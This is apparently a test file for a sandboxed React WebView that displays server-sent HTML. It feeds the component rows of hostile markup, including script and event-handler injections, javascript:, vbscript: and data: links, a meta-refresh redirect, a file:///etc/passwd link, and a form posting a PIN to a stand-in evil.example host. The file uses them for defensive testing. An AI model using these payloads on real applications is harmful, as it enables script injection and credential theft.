import { fireEvent, render } from '@testing-library/react';

import { htmlDocument } from './address';
import { WebView } from './index.web';

// HTML texts from the server (inbox messages, campaign stories, bank instructions) are shown in
// a frame that runs nothing: no scripts, forms or pop-ups, whatever the text holds. Every link
// in it, of whatever kind, is handed to the screen's link rule and never followed by the frame.

const BASE = 'https://tamvo.example/';
const VIEWPORT = 'width=device-width, initial-scale=1';
const long = 'x'.repeat(1_000_000);

// name, the HTML text, the addresses its links report when tapped
const rows: [string, string, string[]][] = [
  ['a script', '<script>top.localStorage.setItem("ran", "script")</script><p>Hi</p>', []],
  ['a script that closes the document first', '</p></body></html><script>top.__ran = 1</script><html><body>', []],
  ['event handlers', '<img src="x" onerror="top.__ran = 1"><body onload="top.__ran = 1"><p onclick="top.__ran = 1">t</p>', []],
  ['a frame with its own script', '<iframe srcdoc="<script>parent.parent.__ran = 1</script>"></iframe>', []],
  ['a frame of another site', '<iframe src="https://evil.example/"></iframe>', []],
  ['a refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:top.__ran=1">', []],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', []],
  ['a form that posts elsewhere', '<form action="https://evil.example/steal" method="post"><input name="pin"><button>Pay</button></form>', []],
  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="javascript:top.__ran=1">', []],
  ['an SVG with a script', '<svg onload="top.__ran = 1"><script>top.__ran = 1</script><circle r="5"/></svg>', []],
  ['a script link', '<a href="javascript:top.__ran=1">Claim</a>', ['javascript:top.__ran=1']],
  ['a script link in mixed case with blanks', '<a href=" JaVaScRiPt:top.__ran=1">Claim</a>', ['javascript:top.__ran=1']],
  ['a data link', '<a href="data:text/html,<script>top.__ran=1</script>">Open</a>', ['data:text/html,<script>top.__ran=1</script>']],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">Open</a>', ['vbscript:msgbox(1)']],
  ['a file link', '<a href="file:///etc/passwd">Open</a>', ['file:///etc/passwd']],
  ['a link that leaves the frame', '<a href="https://evil.example/" target="_top">Win</a>', ['https://evil.example/']],
  ['a link to a new window', '<a href="https://evil.example/" target="_blank" rel="opener">Win</a>', ['https://evil.example/']],
  ['a scheme-relative link', '<a href="//evil.example/x">x</a>', ['https://evil.example/x']],
  ['a relative link after a base of its own', '<base href="https://evil.example/"><a href="/pay">Pay</a>', [`${BASE}pay`]],
  ['an app link deep inside markup', '<a href="tamvo://tamvo/charity/1"><span><b>Help</b></span></a>', ['tamvo://tamvo/charity/1']],
  ['a right-to-left file name', '<a href="https://evil.example/\u202egnp.exe">photo</a>', ['https://evil.example/%E2%80%AEgnp.exe']],
  ['a null byte in a link', '<a href="https://a.example/\u0000x">x</a>', ['https://a.example/%EF%BF%BDx']],
  ['an image map area', '<img usemap="#m" src="x" alt=""><map name="m"><area shape="default" href="https://evil.example/area" alt="Win"></map>', ['https://evil.example/area']],
  ['an SVG link', '<svg><a href="https://evil.example/svg"><text>Win</text></a></svg>', ['https://evil.example/svg']],
  ['an SVG link by xlink', '<svg xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="javascript:top.__ran=1"><text>Win</text></a></svg>', ['javascript:top.__ran=1']],
  ['a megabyte of text before a link', `${long}<a href="https://tamvo.example/help">Help</a>`, ['https://tamvo.example/help']],
];

/** Loads the frame's document as the browser would (scripts of a parsed document never run here). */
function show(iframe: HTMLIFrameElement, srcdoc: string): Document {
  const page = new DOMParser().parseFromString(srcdoc, 'text/html');
  Object.defineProperty(iframe, 'contentWindow', { configurable: true, get: () => ({ document: page, location: { href: 'about:srcdoc' } }) });
  Object.defineProperty(iframe, 'contentDocument', { configurable: true, get: () => page });
  fireEvent.load(iframe);
  return page;
}

const XLINK = 'http://www.w3.org/1999/xlink';
/** Everything in the page that a tap could follow. */
const tappable = (page: Document) => [...page.querySelectorAll('*')].filter((element) => element.hasAttribute('href') || element.hasAttributeNS(XLINK, 'href'));

it.each(rows)('%s: shown where nothing runs, every link handed over and not followed', (_name, html, reported) => {
  const onAddressChange = jest.fn();
  const { container, unmount } = render(
    <WebView source={{ html, viewport: VIEWPORT, baseUrl: BASE }} onAddressChange={onAddressChange} accessibilityLabel="Message" />,
  );

  // The only thing added to the app's page is the frame, with the text as its own document.
  expect(document.querySelectorAll('script, form, object, embed, meta, base')).toHaveLength(0);
  const frames = container.querySelectorAll('iframe');
  expect(frames).toHaveLength(1);
  const iframe = frames[0] as HTMLIFrameElement;
  expect(iframe.getAttribute('sandbox')?.split(/\s+/)).toEqual(['allow-same-origin']);
  expect(iframe.hasAttribute('src')).toBe(false);
  const srcdoc = iframe.getAttribute('srcdoc') ?? '';
  expect(srcdoc).toBe(htmlDocument(html, { viewport: VIEWPORT, baseUrl: BASE }));
  // The app's own head comes first, so its base address wins over one in the text.
  expect(srcdoc.startsWith(`<!DOCTYPE html><html><head><meta charset="utf-8"><meta name="viewport" content="${VIEWPORT}"><base href="${BASE}"></head><body>`)).toBe(true);

  const page = show(iframe, srcdoc);
  const links = tappable(page).filter((element) => !['base', 'link'].includes(element.localName));
  const followed = links.filter((link) => {
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    (link.querySelector('b, text') ?? link).dispatchEvent(tap);
    return !tap.defaultPrevented;
  });
  expect(followed.map((link) => link.outerHTML)).toEqual([]);
  expect(onAddressChange.mock.calls.map(([address]) => address)).toEqual(reported);
  unmount();
});
